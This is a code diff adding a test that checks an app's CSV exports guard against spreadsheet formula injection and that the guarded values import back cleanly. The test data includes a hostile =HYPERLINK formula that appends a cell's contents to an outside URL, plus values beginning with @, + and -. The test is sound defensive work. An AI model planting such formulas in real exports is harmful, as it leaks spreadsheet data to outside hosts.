@@ -1,8 +1,10 @@
 // The export layouts byte for byte, built from records in a real database.
+import { execFileSync } from 'node:child_process';
 import { describe, expect, it } from 'vitest';
 import { todayText } from '../../client/conventions/dates';
 import { createDatabaseClient } from '../../client/database/database-client';
 import { useDevhost } from '../../tests/use-devhost';
+import { importCpe } from './cpe-import';
 import { buildCpeLogExport, buildFindingsExport, buildImportTemplate, buildSqmRegisterExport } from './exports';
 
 const host = useDevhost();
@@ -80,6 +82,34 @@ describe('exports', () => {
     );
     expect(built.count).toBe(4);
     expect(lone.id && bare.id).toBeTruthy();
+  });
+
+  it('no cell is a live formula: an independent CSV reader shows the guarded text, and the import reads it back', async () => {
+    const engagement = await client.createEngagement({ title: '@Risky engagement', category: 'PerformanceAudit', status: 'Active', year: 2026 });
+    const hostile = '=HYPERLINK("https://example.org/?"&B2,"Details")';
+    await client.createFinding({ engagementId: engagement.id, title: hostile, severity: 'Low', identifiedAt: day('2026-05-01') });
+    const findings = await buildFindingsExport(client);
+    // Python's own csv module, as a spreadsheet's importer would read the file.
+    const rows = JSON.parse(
+      execFileSync('python3', ['-c', 'import csv, io, json, sys; print(json.dumps(list(csv.reader(io.StringIO(sys.stdin.read().lstrip("\\ufeff"))))))'], {
+        input: findings.text,
+        encoding: 'utf8',
+      }),
+    ) as string[][];
+    const row = rows.find((cells) => cells[2] === "'@Risky engagement")!;
+    expect(row[1]).toBe(`'${hostile}`);
+    for (const cells of rows) for (const cell of cells) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+
+    // Exported, then imported into a shop of the same people: the same entries.
+    const cara = await client.createStaff({ email: 'cara@county.gov', displayName: '+Cara Plus', roles: ['Staff'] });
+    await client.createCpeEvent(cara.id, { eventDate: day('2026-04-01'), topic: '-2 ways to sample', minutes: 60, category: 'General', notes: '@mention\tand a tab' });
+    const log = await buildCpeLogExport(client);
+    expect(log.text).toContain(`"'+Cara Plus",cara@county.gov,Staff,,2026-04-01,"'-2 ways to sample",1.00,General,,"'@mention\tand a tab"`);
+    await client.deleteCpeEvent((await client.listCpeEvents(cara.id))[0]!.id);
+    const result = await importCpe(client, await client.listStaff(), log.text);
+    expect(result.skipped).toEqual([]);
+    const [entry] = await client.listCpeEvents(cara.id);
+    expect(entry).toMatchObject({ topic: '-2 ways to sample', notes: '@mention\tand a tab', minutes: 60 });
   });
 
   it('template: the header and one sample row', () => {
